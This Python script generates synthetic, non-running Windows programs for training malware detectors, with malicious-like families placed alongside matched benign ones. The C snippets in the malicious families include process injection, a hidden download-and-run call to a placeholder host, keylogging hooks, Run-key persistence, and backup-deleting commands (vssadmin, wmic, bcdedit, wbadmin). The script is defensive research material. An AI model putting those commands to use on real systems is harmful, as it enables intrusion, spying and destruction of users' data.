#!/usr/bin/python3
"""Generates the synthetic corpora: harmless mingw-built programs.

With --kind malicious (the default), programs that carry the static traits
models learn from malware, in six families.

No sample does anything harmful: the suspicious calls sit behind a condition
that is never true, and no sample is ever run. What they share with malware
is only what a static model sees: imports of process-injection and
anti-debugging functions, writable-and-executable sections, packed or
encrypted high-entropy payloads, encrypted overlays, invalid timestamps,
missing version information.

With --kind benign, ordinary programs built by the same tool chain with the
same build settings (console tools, windowed programs, background workers,
file utilities, network clients, installers with a plain data overlay,
plug-in DLLs) without those traits, so that the tool chain cannot stand in
for "malicious". Samples of both kinds also make a few ordinary calls (some
of which malware is known for), so that no single import can. Their variants are links of one compile with
other link settings.

    make_samples.py OUT_DIR [--kind malicious|benign] [--per-family N] [--variants V]
                    [--seed S] [--jobs J]

Writes OUT_DIR/<family>/<name>.exe|.dll and OUT_DIR/manifest.tsv. The same
seed gives the same sources and post-build changes (the compiler's output may
still differ between toolchain versions).
"""
import argparse
import concurrent.futures
import os
import random
import shutil
import struct
import subprocess
import sys
import tempfile
import zlib

FAMILIES = {
    "injector": {
        "libs": [],
        "calls": [
            "p = OpenProcess(PROCESS_ALL_ACCESS, FALSE, (DWORD)argc);",
            "m = VirtualAllocEx(p, NULL, 4096, MEM_COMMIT | MEM_RESERVE, PAGE_EXECUTE_READWRITE);",
            "WriteProcessMemory(p, m, argv, 16, &w);",
            "CreateRemoteThread(p, NULL, 0, (LPTHREAD_START_ROUTINE)m, NULL, 0, NULL);",
            "QueueUserAPC((PAPCFUNC)m, GetCurrentThread(), 0);",
            "t = OpenThread(THREAD_ALL_ACCESS, FALSE, 0); SuspendThread(t); ResumeThread(t);",
            "GetThreadContext(GetCurrentThread(), &c); SetThreadContext(GetCurrentThread(), &c);",
            "ReadProcessMemory(p, m, buf, 16, NULL);",
            "VirtualProtectEx(p, m, 16, PAGE_EXECUTE_READ, &old);",
            "s = CreateToolhelp32Snapshot(TH32CS_SNAPPROCESS, 0); Process32First(s, &e); Process32Next(s, &e);",
        ],
        "strings": ["NtUnmapViewOfSection", "ZwWriteVirtualMemory", "RtlCreateUserThread",
                    "explorer.exe", "svchost.exe", "NtQueueApcThread", "LdrLoadDll"],
    },
    "antidebug": {
        "libs": [],
        "calls": [
            "if (IsDebuggerPresent()) ExitProcess(1);",
            "CheckRemoteDebuggerPresent(GetCurrentProcess(), &r);",
            "OutputDebugStringA(\"x\");",
            "dw = GetTickCount(); Sleep(10); if (GetTickCount() - dw > 1000) ExitProcess(2);",
            "LARGE_INTEGER q; QueryPerformanceCounter(&q);",
            "SetUnhandledExceptionFilter(NULL);",
            "mod = GetModuleHandleA(\"ntdll.dll\"); fp = GetProcAddress(mod, \"NtQueryInformationProcess\");",
            "CloseHandle((HANDLE)(ULONG_PTR)0x1234);",
            "GetSystemInfo(&si);",
            "FindWindowA(\"OLLYDBG\", NULL);",
        ],
        "strings": ["NtQueryInformationProcess", "NtSetInformationThread", "ProcessDebugPort",
                    "x64dbg", "ollydbg.exe", "idaq.exe", "wireshark.exe", "procmon.exe",
                    "VBoxService.exe", "vmtoolsd.exe", "SbieDll.dll"],
    },
    "packer": {
        "libs": [],
        "calls": [
            "VirtualProtect(buf, 16, PAGE_EXECUTE_READWRITE, &old);",
            "m = VirtualAlloc(NULL, 65536, MEM_COMMIT, PAGE_EXECUTE_READWRITE);",
            "mod = LoadLibraryA(\"kernel32.dll\"); fp = GetProcAddress(mod, \"VirtualAlloc\");",
            "FlushInstructionCache(GetCurrentProcess(), buf, 16);",
            "GetModuleHandleA(NULL);",
        ],
        "strings": ["kernel32.dll", "VirtualAlloc", "LoadLibraryA", "GetProcAddress"],
        "payload": True,
    },
    "dropper": {
        "libs": ["-lurlmon", "-lshell32"],
        "calls": [
            "URLDownloadToFileA(NULL, \"http://192.0.2.1/a.bin\", \"a.exe\", 0, NULL);",
            "WinExec(\"a.exe\", SW_HIDE);",
            "ShellExecuteA(NULL, \"open\", \"a.exe\", NULL, NULL, SW_HIDE);",
            "GetTempPathA(MAX_PATH, tmp);",
            "h = CreateFileA(\"a.exe\", GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, FILE_ATTRIBUTE_HIDDEN, NULL); WriteFile(h, buf, 16, &dw, NULL);",
            "CopyFileA(argv[0], \"b.exe\", FALSE);",
            "SetFileAttributesA(\"a.exe\", FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM);",
            "GetModuleFileNameA(NULL, tmp2, MAX_PATH);",
        ],
        "strings": ["\\\\AppData\\\\Roaming\\\\svchost.exe", "http://192.0.2.1/payload.bin",
                    "Mozilla/4.0 (compatible; MSIE 6.0)", "cmd.exe /c start", "%TEMP%\\\\upd.exe"],
        "overlay": True,
    },
    "ransom": {
        "libs": ["-ladvapi32", "-lshell32"],
        "calls": [
            "f = FindFirstFileA(\"*.*\", &fd); FindNextFileA(f, &fd); FindClose(f);",
            "CryptAcquireContextA(&prov, NULL, NULL, PROV_RSA_AES, CRYPT_VERIFYCONTEXT);",
            "CryptGenKey(prov, CALG_AES_256, CRYPT_EXPORTABLE, &key); dw = 16; CryptEncrypt(key, 0, TRUE, 0, (BYTE*)buf, &dw, 32);",
            "MoveFileExA(\"a.doc\", \"a.doc.locked\", MOVEFILE_REPLACE_EXISTING);",
            "GetLogicalDrives();",
            "GetDriveTypeA(\"C:\\\\\");",
            "ShellExecuteA(NULL, \"open\", \"vssadmin.exe\", \"delete shadows /all /quiet\", NULL, SW_HIDE);",
            "DeleteFileA(\"a.doc\");",
        ],
        "strings": ["vssadmin delete shadows /all /quiet", "wmic shadowcopy delete",
                    "bcdedit /set {default} recoveryenabled no", "wbadmin delete catalog -quiet",
                    "YOUR FILES HAVE BEEN ENCRYPTED", ".locked", "README_TO_DECRYPT.txt", "bitcoin"],
    },
    "spy": {
        "libs": ["-luser32", "-lgdi32", "-ladvapi32"],
        "calls": [
            "SetWindowsHookExA(WH_KEYBOARD_LL, NULL, NULL, 0);",
            "GetAsyncKeyState(VK_RETURN);",
            "GetForegroundWindow(); GetWindowTextA(GetForegroundWindow(), tmp2, 64);",
            "OpenClipboard(NULL); GetClipboardData(CF_TEXT); CloseClipboard();",
            "dc = GetDC(NULL); mem = CreateCompatibleDC(dc); BitBlt(mem, 0, 0, 10, 10, dc, 0, 0, SRCCOPY);",
            "RegOpenKeyExA(HKEY_CURRENT_USER, \"Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run\", 0, KEY_SET_VALUE, &k); RegSetValueExA(k, \"upd\", 0, REG_SZ, (BYTE*)\"x\", 2);",
            "GetUserNameA(tmp2, &n2);",
            "GetKeyboardState((PBYTE)buf);",
        ],
        "strings": ["Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run", "keylog.txt",
                    "[ENTER]", "[BACKSPACE]", "passwords.txt", "Login Data", "wallet.dat"],
    },
}

BENIGN_FAMILIES = {
    "utility": {
        "libs": [],
        "calls": [
            "h = CreateFileA(argv[1], GENERIC_READ, FILE_SHARE_READ, NULL, OPEN_EXISTING, 0, NULL); ReadFile(h, buf, 16, &dw, NULL); CloseHandle(h);",
            "dw = GetFileSize(h, NULL);",
            "GetCommandLineA();",
            "GetEnvironmentVariableA(\"PATH\", tmp, MAX_PATH);",
            "GetCurrentDirectoryA(MAX_PATH, tmp);",
            "f = FindFirstFileA(\"*.txt\", &fd); FindClose(f);",
            "GetSystemTimeAsFileTime((FILETIME*)buf);",
            "SetConsoleTitleA(\"tool\");",
            "GetStdHandle(STD_OUTPUT_HANDLE);",
            "MultiByteToWideChar(CP_UTF8, 0, buf, -1, NULL, 0);",
        ],
        "strings": ["usage: tool [options] FILE", "--help", "--version", "error: cannot open %s",
                    "done.", "%s: %d lines"],
    },
    "gui": {
        "libs": ["-luser32", "-lgdi32", "-lcomdlg32"],
        "calls": [
            "MessageBoxA(NULL, \"Saved.\", \"Editor\", MB_OK);",
            "WNDCLASSEXA wc = {0}; wc.cbSize = sizeof wc; RegisterClassExA(&wc);",
            "CreateWindowExA(0, \"EditorWindow\", \"Editor\", WS_OVERLAPPEDWINDOW, 0, 0, 640, 480, NULL, NULL, NULL, NULL);",
            "MSG msg; GetMessageA(&msg, NULL, 0, 0); TranslateMessage(&msg); DispatchMessageA(&msg);",
            "LoadIconA(NULL, IDI_APPLICATION); LoadCursorA(NULL, IDC_ARROW);",
            "dc = GetDC(NULL); TextOutA(dc, 0, 0, \"x\", 1); ReleaseDC(NULL, dc);",
            "OPENFILENAMEA ofn = {0}; ofn.lStructSize = sizeof ofn; GetOpenFileNameA(&ofn);",
            "DefWindowProcA(NULL, WM_PAINT, 0, 0);",
            "SetWindowTextA(NULL, \"Editor\");",
        ],
        "strings": ["Editor", "&File", "&Open...", "&Save", "E&xit", "About", "Untitled",
                    "Do you want to save changes?"],
    },
    "service": {
        "libs": ["-ladvapi32", "-lws2_32"],
        "calls": [
            "RegOpenKeyExA(HKEY_LOCAL_MACHINE, \"Software\\\\Vendor\\\\App\", 0, KEY_READ, &k); RegQueryValueExA(k, \"Path\", NULL, NULL, (BYTE*)buf, &dw); RegCloseKey(k);",
            "WSADATA wsa; WSAStartup(MAKEWORD(2, 2), &wsa);",
            "SOCKET so = socket(AF_INET, SOCK_STREAM, 0); closesocket(so);",
            "t = CreateThread(NULL, 0, NULL, NULL, 0, NULL); WaitForSingleObject(t, INFINITE);",
            "CRITICAL_SECTION cs; InitializeCriticalSection(&cs); EnterCriticalSection(&cs); LeaveCriticalSection(&cs);",
            "h = CreateEventA(NULL, TRUE, FALSE, NULL); SetEvent(h);",
            "GetComputerNameA(tmp, &n2);",
            "Sleep(1000);",
            "GetTickCount();",
        ],
        "strings": ["Service started", "Service stopped", "config.ini", "[settings]",
                    "interval=60", "log level: %d"],
    },
    "fileio": {
        "libs": [],
        "calls": [
            "FILE *in = fopen(argv[1], \"rb\"); if (in) { size_t got = fread(buf, 1, sizeof buf, in); printf(\"%s: %u bytes\\n\", argv[1], (unsigned)got); fclose(in); }",
            "FILE *out = fopen(\"out.txt\", \"w\"); if (out) { fprintf(out, \"%d lines\\n\", argc); fputs(\"done\\n\", out); fclose(out); }",
            "h = CreateFileA(argv[1], GENERIC_READ, FILE_SHARE_READ, NULL, OPEN_EXISTING, FILE_ATTRIBUTE_NORMAL, NULL); ReadFile(h, buf, 16, &dw, NULL); CloseHandle(h);",
            "h = CreateFileA(\"copy.txt\", GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, FILE_ATTRIBUTE_NORMAL, NULL); WriteFile(h, buf, 16, &dw, NULL); FlushFileBuffers(h); CloseHandle(h);",
            "f = FindFirstFileA(\"*.log\", &fd); while (FindNextFileA(f, &fd)) printf(\"%s\\n\", fd.cFileName); FindClose(f);",
            "CopyFileA(argv[1], \"backup.txt\", TRUE);",
            "MoveFileA(\"old.txt\", \"new.txt\");",
            "DeleteFileA(\"scratch.tmp\");",
            "CreateDirectoryA(\"output\", NULL);",
            "GetFileAttributesA(argv[1]);",
            "LARGE_INTEGER size; GetFileSizeEx(h, &size); printf(\"%lld\\n\", (long long)size.QuadPart);",
            "qsort(buf, 16, 1, (int (*)(const void *, const void *))strcmp);",
        ],
        "strings": ["usage: fsort [-r] [-o OUTPUT] FILE...", "cannot read %s", "%s: %u bytes",
                    "%d files copied", "output", "backup.txt", "*.log", "sorted %d lines"],
    },
    "netclient": {
        "libs": ["-lws2_32", "-lwininet"],
        "calls": [
            "WSADATA wsa; WSAStartup(MAKEWORD(2, 2), &wsa);",
            "struct addrinfo *ai = NULL; getaddrinfo(\"updates.example.org\", \"443\", NULL, &ai); if (ai) freeaddrinfo(ai);",
            "SOCKET so = socket(AF_INET, SOCK_STREAM, IPPROTO_TCP); struct sockaddr_in sa = {0}; sa.sin_family = AF_INET; sa.sin_port = htons(80); connect(so, (struct sockaddr*)&sa, sizeof sa); send(so, buf, 16, 0); recv(so, buf, 16, 0); closesocket(so);",
            "HINTERNET net = InternetOpenA(\"WeatherClient/2.1\", INTERNET_OPEN_TYPE_PRECONFIG, NULL, NULL, 0); HINTERNET url = InternetOpenUrlA(net, \"https://api.example.org/v1/forecast\", NULL, 0, 0, 0); InternetReadFile(url, buf, 16, &dw); InternetCloseHandle(url); InternetCloseHandle(net);",
            "HINTERNET net2 = InternetOpenA(\"Client\", INTERNET_OPEN_TYPE_DIRECT, NULL, NULL, 0); HINTERNET con = InternetConnectA(net2, \"example.org\", 443, NULL, NULL, INTERNET_SERVICE_HTTP, 0, 0); HINTERNET req = HttpOpenRequestA(con, \"GET\", \"/status\", NULL, NULL, NULL, 0, 0); HttpSendRequestA(req, NULL, 0, NULL, 0); InternetCloseHandle(req);",
            "gethostname(tmp, sizeof tmp);",
            "WSACleanup();",
            "printf(\"status %d\\n\", WSAGetLastError());",
            "setsockopt(0, SOL_SOCKET, SO_RCVTIMEO, buf, 4);",
        ],
        "strings": ["https://api.example.org/v1/forecast", "WeatherClient/2.1", "Accept: application/json",
                    "connection failed: %d", "updates.example.org", "HTTP/1.1 200 OK", "retrying in %d s"],
    },
    "installer": {
        "libs": ["-lshell32", "-ladvapi32", "-lole32", "-luser32"],
        "calls": [
            "SHGetFolderPathA(NULL, CSIDL_PROGRAM_FILES, NULL, 0, tmp);",
            "CreateDirectoryA(\"C:\\\\Program Files\\\\Vendor\", NULL);",
            "h = CreateFileA(\"setup.log\", GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, FILE_ATTRIBUTE_NORMAL, NULL); WriteFile(h, buf, 16, &dw, NULL); CloseHandle(h);",
            "GetModuleFileNameA(NULL, tmp2, MAX_PATH); h = CreateFileA(tmp2, GENERIC_READ, FILE_SHARE_READ, NULL, OPEN_EXISTING, 0, NULL); SetFilePointer(h, -16, NULL, FILE_END); ReadFile(h, buf, 16, &dw, NULL); CloseHandle(h);",
            "RegCreateKeyExA(HKEY_LOCAL_MACHINE, \"Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Uninstall\\\\Vendor\", 0, NULL, 0, KEY_WRITE, NULL, &k, NULL); RegSetValueExA(k, \"DisplayName\", 0, REG_SZ, (BYTE*)\"Vendor App\", 11); RegCloseKey(k);",
            "MessageBoxA(NULL, \"Setup has finished installing Vendor App.\", \"Setup\", MB_OK | MB_ICONINFORMATION);",
            "CoInitialize(NULL); CoUninitialize();",
            "GetDiskFreeSpaceExA(\"C:\\\\\", NULL, NULL, NULL);",
            "GetTempPathA(MAX_PATH, tmp);",
            "ShellExecuteA(NULL, \"open\", \"https://example.org/readme\", NULL, NULL, SW_SHOWNORMAL);",
            "GetVersionExA((OSVERSIONINFOA*)buf);",
        ],
        "strings": ["Setup", "Welcome to the Vendor App Setup Wizard", "Installing...",
                    "Setup has finished installing Vendor App.", "I accept the license agreement",
                    "Uninstall", "Not enough disk space.", "Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Uninstall"],
        "overlay": True,
        "version": True,
    },
    "plugin": {
        "libs": [],
        "calls": [
            "GetModuleHandleA(NULL);",
            "GetModuleFileNameA((HMODULE)h, tmp2, MAX_PATH);",
            "DisableThreadLibraryCalls((HMODULE)h);",
            "h = HeapCreate(0, 0, 0); HeapAlloc(h, 0, 64); HeapDestroy(h);",
            "InterlockedIncrement((LONG*)&dw);",
            "GetPrivateProfileStringA(\"plugin\", \"name\", \"\", tmp, MAX_PATH, \"plugin.ini\");",
            "lstrcpynA(tmp, \"filter\", MAX_PATH);",
            "OutputDebugStringA(\"plugin loaded\");",
        ],
        "strings": ["plugin_init", "plugin_name", "Image filters", "1.4.2", "brightness", "contrast",
                    "host version too old"],
        "dll": True,
        "exports": True,
    },
}

# Ordinary calls, some of which malware is known for too: every sample, benign
# or malicious-like, takes a few, so that no single import decides (malware is
# mostly ordinary code as well).
ORDINARY_CALLS = [
    "m = VirtualAlloc(NULL, 65536, MEM_COMMIT | MEM_RESERVE, PAGE_READWRITE); VirtualFree(m, 0, MEM_RELEASE);",
    "t = CreateThread(NULL, 0, NULL, NULL, 0, NULL); WaitForSingleObject(t, 1000); CloseHandle(t);",
    "RegOpenKeyExA(HKEY_CURRENT_USER, \"Software\\\\Vendor\\\\Settings\", 0, KEY_READ, &k); RegQueryValueExA(k, \"Language\", NULL, NULL, (BYTE*)buf, &dw); RegCloseKey(k);",
    "mod = LoadLibraryA(\"dwmapi.dll\"); if (mod) { fp = GetProcAddress(mod, \"DwmIsCompositionEnabled\"); FreeLibrary(mod); }",
    "mod = GetModuleHandleA(\"kernel32.dll\"); fp = GetProcAddress(mod, \"SetDefaultDllDirectories\");",
    "GetModuleFileNameA(NULL, tmp2, MAX_PATH);",
    "GetTempPathA(MAX_PATH, tmp);",
    "LARGE_INTEGER q; QueryPerformanceCounter(&q);",
    "GetSystemInfo(&si);",
    "Sleep(50);",
    "IsDebuggerPresent();",
    "SetUnhandledExceptionFilter(NULL);",
    "GetLastError(); SetLastError(0);",
    "GetLocalTime((SYSTEMTIME*)buf);",
    "h = CreateMutexA(NULL, FALSE, \"VendorAppSingleInstance\"); CloseHandle(h);",
    "GetUserNameA(tmp2, &n2);",
    "GetCurrentProcessId(); GetCurrentThreadId();",
    "ExpandEnvironmentStringsA(\"%APPDATA%\\\\Vendor\", tmp, MAX_PATH);",
    "h = OpenProcess(PROCESS_QUERY_LIMITED_INFORMATION, FALSE, GetCurrentProcessId()); CloseHandle(h);",
    "VirtualProtect(buf, 16, PAGE_READONLY, &old);",
    "printf(\"%s\\n\", argv[0]);",
    "fputs(\"ready\\n\", stderr);",
    "setlocale(LC_ALL, \"\");",
    "time_t now = time(NULL); strftime(tmp, sizeof tmp, \"%Y-%m-%d\", localtime(&now));",
    "void *heap = malloc(256); memset(heap, 0, 256); free(heap);",
]

WORDS = ("alpha beta gamma delta update config window buffer stream render table index "
         "cache session token value result status error warning message report option "
         "module handle thread timer event socket packet header record format layout").split()


def c_string(s):
    return '"' + s.replace('"', '\\"') + '"'


def make_source(family, rng, payload_file):
    spec = ALL_FAMILIES[family]
    calls = rng.sample(spec["calls"], k=max(2, rng.randint(len(spec["calls"]) // 2, len(spec["calls"]))))
    strings = rng.sample(spec["strings"], k=rng.randint(1, len(spec["strings"])))
    words = [" ".join(rng.choices(WORDS, k=rng.randint(2, 8))) for _ in range(rng.randint(5, 60))]
    calls += rng.sample(ORDINARY_CALLS, k=rng.randint(2, 8))
    fillers = []
    for i in range(rng.randint(0, 25)):
        a, b = rng.randint(2, 97), rng.randint(3, 1000)
        fillers.append(f"""
static int filler_{i}(int x) {{
  int acc = {a};
  for (int k = 0; k < x % {b} + 3; ++k) acc = acc * {a} + k ^ (acc >> 3);
  char text[64]; snprintf(text, sizeof text, "%d {rng.choice(WORDS)}", acc);
  return acc + (int)strlen(text);
}}""")
    src = ["#define WIN32_LEAN_AND_MEAN", "#include <winsock2.h>", "#include <windows.h>",
           "#include <commdlg.h>", "#include <tlhelp32.h>",
           "#include <wincrypt.h>", "#include <shellapi.h>", "#include <urlmon.h>",
           "#include <wininet.h>", "#include <ws2tcpip.h>", "#include <shfolder.h>",
           "#include <stdio.h>", "#include <stdlib.h>", "#include <string.h>", "#include <locale.h>",
           "#include <time.h>"]
    if payload_file:
        # The packed payload in a section of its own (made writable and
        # executable after the build).
        name = rng.choice([".zvp1", ".packed", "UPX1", ".aspack", ".petite", ".nsp1", ".enigma2", ".vmp1"])
        src.append(f'__asm__(".section {name},\\"dr\\"\\nzv_payload:\\n'
                   f'.incbin \\"{payload_file}\\"\\n.text");')
        src.append('extern const unsigned char payload_start[] __asm__("zv_payload");')
    src.append("static const char *table[] = {" + ", ".join(c_string(s) for s in strings + words) + "};")
    src.extend(fillers)
    src.append("""
int run_main(int argc, char **argv) {
  char buf[64] = {0}; char tmp[MAX_PATH], tmp2[MAX_PATH]; DWORD old = 0, n2 = 64, dw = 0;
  SYSTEM_INFO si; HANDLE p = NULL, t = NULL, s = NULL, h = NULL, f = NULL; LPVOID m = NULL;
  SIZE_T w = 0; BOOL r = FALSE; HMODULE mod = NULL; FARPROC fp = NULL; HCRYPTPROV prov = 0;
  HCRYPTKEY key = 0; HKEY k = NULL; HDC dc = NULL, mem = NULL; PROCESSENTRY32 e; CONTEXT c;
  WIN32_FIND_DATAA fd;
  (void)old; (void)n2; (void)si; (void)tmp2; (void)tmp; (void)dw; (void)p; (void)t; (void)s;
  (void)h; (void)f; (void)m; (void)w; (void)r; (void)mod; (void)fp; (void)prov; (void)key;
  (void)k; (void)dc; (void)mem; (void)e; (void)c; (void)fd;
  int total = 0;
  for (unsigned i = 0; i < sizeof table / sizeof *table; ++i) total += (int)strlen(table[i]);""")
    for i in range(len(fillers)):
        src.append(f"  total += filler_{i}(total);")
    if payload_file:
        src.append("  total += payload_start[total & 255];")
    # Never true: the program is never run anyway, and the calls only need
    # to be imported.
    src.append("  if (argc == 0x7fff1234 && total == -17) {")
    for call in calls:
        src.append("    { " + call + " }")
    src.append("  }")
    src.append("  return total & 1;\n}")
    if spec.get("exports"):
        # A plug-in's interface: a few exported entry points the host calls.
        names = rng.sample(PLUGIN_EXPORTS, k=rng.randint(2, len(PLUGIN_EXPORTS)))
        for name in names:
            src.append(f"__declspec(dllexport) int {name}(int x) {{ char *v[1] = {{0}}; "
                       f"return x == 0x7ffe ? run_main(0, v) : x + {rng.randint(1, 99)}; }}")
    return "\n".join(src)


PLUGIN_EXPORTS = ["plugin_init", "plugin_shutdown", "plugin_name", "plugin_version", "plugin_apply",
                  "plugin_configure", "filter_create", "filter_process", "GetPluginInfo"]


ENTRY_EXE = "\nint main(int argc, char **argv) { return run_main(argc, argv); }\n"
ENTRY_DLL = """
BOOL WINAPI DllMain(HINSTANCE h, DWORD reason, LPVOID r) {
  char *argv[1] = {0};
  if (reason == 0x7fff) run_main(0, argv);
  return TRUE;
}
"""

VERSION_RC = """1 VERSIONINFO
FILEVERSION {v},0,0
BEGIN
  BLOCK "StringFileInfo"
  BEGIN
    BLOCK "040904B0"
    BEGIN
      VALUE "CompanyName", "{company}"
      VALUE "FileDescription", "{desc}"
      VALUE "FileVersion", "{v}.0.0"
      VALUE "ProductName", "{desc}"
    END
  END
  BLOCK "VarFileInfo"
  BEGIN
    VALUE "Translation", 0x409, 1200
  END
END
"""


def patch_pe(data, rng, timestamp=None, wx_sections=(), ):
    data = bytearray(data)
    pe = struct.unpack_from("<I", data, 0x3C)[0]
    if timestamp is not None:
        struct.pack_into("<I", data, pe + 8, timestamp)
    nsec = struct.unpack_from("<H", data, pe + 6)[0]
    opt = struct.unpack_from("<H", data, pe + 20)[0]
    table = pe + 24 + opt
    for i in range(nsec):
        off = table + 40 * i
        name = bytes(data[off:off + 8]).rstrip(b"\0").decode("latin-1")
        if name in wx_sections:
            ch = struct.unpack_from("<I", data, off + 36)[0]
            struct.pack_into("<I", data, off + 36, ch | 0x20000000 | 0x80000000 | 0x00000020)
    return bytes(data)


def section_names(data):
    pe = struct.unpack_from("<I", data, 0x3C)[0]
    nsec = struct.unpack_from("<H", data, pe + 6)[0]
    opt = struct.unpack_from("<H", data, pe + 20)[0]
    table = pe + 24 + opt
    return [bytes(data[table + 40 * i:table + 40 * i + 8]).rstrip(b"\0").decode("latin-1") for i in range(nsec)]


def encrypted_bytes(rng, size):
    return rng.randbytes(size)


def installer_archive(rng):
    """An installer's appended payload: a plain archive of text and
    structured files, some stored, some deflated (never encrypted)."""
    out = bytearray(b"ZVSETUP1")
    for i in range(rng.randint(3, 40)):
        lines = [f"{rng.choice(WORDS)} = {rng.choice(WORDS)} {rng.randint(0, 9999)}"
                 for _ in range(rng.randint(20, 800))]
        body = ("\r\n".join(lines) + "\r\n").encode()
        if rng.random() < 0.2:
            # Small tables of numbers, as resources and data files have.
            body = struct.pack(f"<{len(lines)}I", *(rng.randint(0, 5000) for _ in lines))
        stored = rng.random() < 0.6
        packed = body if stored else zlib.compress(body, 6)
        name = f"{rng.choice(WORDS)}_{i}.{rng.choice(['txt', 'ini', 'dat', 'xml', 'cfg'])}".encode()
        out += struct.pack("<HBII", len(name), 0 if stored else 1, len(body), len(packed)) + name + packed
    out += struct.pack("<I", len(out)) + b"ZVSETUP1"
    return bytes(out)


def build_one(job):
    try:
        return build_variants(job)
    except Exception as e:  # one failed build must not end the corpus
        print(f"make_samples: {job[0]} {job[1]} failed: {str(e)[:400]}", file=sys.stderr)
        return []


def build_variants(job):
    family, index, seed, out_dir, variants = job
    benign = family in BENIGN_FAMILIES
    rng = random.Random(seed)
    arch = rng.choice(["x86_64", "x86_64", "i686"])
    cc = shutil.which(f"{arch}-w64-mingw32-gcc-posix") or shutil.which(f"{arch}-w64-mingw32-gcc")
    if not cc:
        arch = "x86_64"
        cc = shutil.which("x86_64-w64-mingw32-gcc-posix") or "x86_64-w64-mingw32-gcc"
    is_dll = rng.random() < 0.25
    if ALL_FAMILIES[family].get("dll"):
        is_dll = True
    with tempfile.TemporaryDirectory() as tmp:
        payload = None
        if not benign and (FAMILIES[family].get("payload") or rng.random() < 0.15):
            payload = os.path.join(tmp, "payload.bin")
            with open(payload, "wb") as f:
                f.write(encrypted_bytes(rng, rng.randint(8, 400) * 1024))
        src = os.path.join(tmp, "s.c")
        with open(src, "w") as f:
            f.write(make_source(family, rng, payload) + (ENTRY_DLL if is_dll else ENTRY_EXE))
        obj = os.path.join(tmp, "s.o")
        cmd = [cc, "-w", rng.choice(["-O0", "-O1", "-O2", "-Os"]), "-c", src, "-o", obj]
        compiled = subprocess.run(cmd, capture_output=True, text=True)
        if compiled.returncode != 0:
            raise RuntimeError(f"{family} {index}: {' '.join(cmd)}\n{compiled.stderr[-3000:]}\n{open(src).read()[-1500:]}")

        def link(n):
            out = os.path.join(tmp, f"out{n}." + ("dll" if is_dll else "exe"))
            cmd = [cc, obj, "-o", out] + ALL_FAMILIES[family]["libs"]
            if is_dll:
                cmd.append("-shared")
            if rng.random() < 0.5:
                cmd.append("-mwindows")
            if rng.random() < 0.6:
                cmd.append("-s")
            if rng.random() < 0.5:
                cmd += ["-static", "-static-libgcc"]
            # Ordinary programs usually carry version information;
            # malicious-like ones now and then.
            if ALL_FAMILIES[family].get("version") or rng.random() < (0.75 if benign else 0.2):
                rc = os.path.join(tmp, f"v{n}.rc")
                with open(rc, "w") as f:
                    f.write(VERSION_RC.format(v=rng.randint(1, 9), company=rng.choice(WORDS).title() + " Ltd",
                                              desc=" ".join(rng.choices(WORDS, k=2)).title()))
                res = os.path.join(tmp, f"v{n}.o")
                subprocess.run([f"{arch}-w64-mingw32-windres", rc, "-O", "coff", "-o", res], check=True)
                cmd.append(res)
            linked = subprocess.run(cmd, capture_output=True, text=True)
            if linked.returncode != 0:
                raise RuntimeError(f"{family} {index}: {' '.join(cmd)}\n{linked.stderr[-3000:]}")
            with open(out, "rb") as f:
                return f.read()

        # Malicious-like variants are one link with other post-build traits;
        # benign variants are links of one compile with other link settings
        # (subsystem, stripping, static CRT, version information).
        links = [link(n) for n in range(variants if benign else 1)]
    built = links[0]
    names = section_names(built)
    results = []
    for variant in range(variants):
        if benign:
            built = links[variant]
            names = section_names(built)
        traits = []
        timestamp = None
        if not benign and rng.random() < 0.5:
            timestamp = rng.choice([0, 0xFFFFFFFF, rng.randint(2_300_000_000, 4_000_000_000),
                                    rng.randint(1, 600_000_000)])
            traits.append("bad-timestamp")
        wx = set()
        if payload or (not benign and rng.random() < 0.3):
            wx.add(next((n for n in names if n not in STANDARD_SECTIONS), ".text"))
            if rng.random() < 0.5:
                wx.add(".text")
            traits.append("wx-section")
        data = patch_pe(built, rng, timestamp, wx)
        if not benign and (FAMILIES[family].get("overlay") or rng.random() < 0.2):
            data += encrypted_bytes(rng, rng.randint(4, 256) * 1024)
            traits.append("overlay")
        if benign and BENIGN_FAMILIES[family].get("overlay"):
            data += installer_archive(rng)
            traits.append("data-overlay")
        if payload:
            traits.append("packed")
        name = f"{family}_{index:04d}_{variant}." + ("dll" if is_dll else "exe")
        path = os.path.join(out_dir, family, name)
        with open(path, "wb") as f:
            f.write(data)
        results.append((path, family, arch, ",".join(traits)))
    return results


ALL_FAMILIES = {**FAMILIES, **BENIGN_FAMILIES}

STANDARD_SECTIONS = (".text", ".data", ".rdata", ".pdata", ".xdata", ".bss", ".idata", ".CRT", ".tls",
                     ".reloc", ".edata", ".rsrc")


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("out_dir")
    ap.add_argument("--kind", choices=["malicious", "benign"], default="malicious")
    ap.add_argument("--per-family", type=int, default=40, help="builds per family")
    ap.add_argument("--variants", type=int, default=3, help="post-build variants per build")
    ap.add_argument("--seed", type=int, default=20240601)
    ap.add_argument("--jobs", type=int, default=2)
    args = ap.parse_args()
    families = FAMILIES if args.kind == "malicious" else BENIGN_FAMILIES
    for family in families:
        os.makedirs(os.path.join(args.out_dir, family), exist_ok=True)
    jobs = []
    for fi, family in enumerate(families):
        for i in range(args.per_family):
            jobs.append((family, i, args.seed * 1000 + fi * 100000 + i, args.out_dir, args.variants))
    rows = []
    with concurrent.futures.ThreadPoolExecutor(args.jobs) as pool:
        for results in pool.map(build_one, jobs):
            for path, family, arch, traits in results:
                rows.append(f"{path}\t{family}\t{arch}\t{traits}")
    with open(os.path.join(args.out_dir, "manifest.tsv"), "w") as f:
        f.write("path\tfamily\tarch\ttraits\n" + "\n".join(rows) + "\n")
    print(f"make_samples: {len(rows)} {args.kind} samples in {args.out_dir}", file=sys.stderr)


if __name__ == "__main__":
    main()
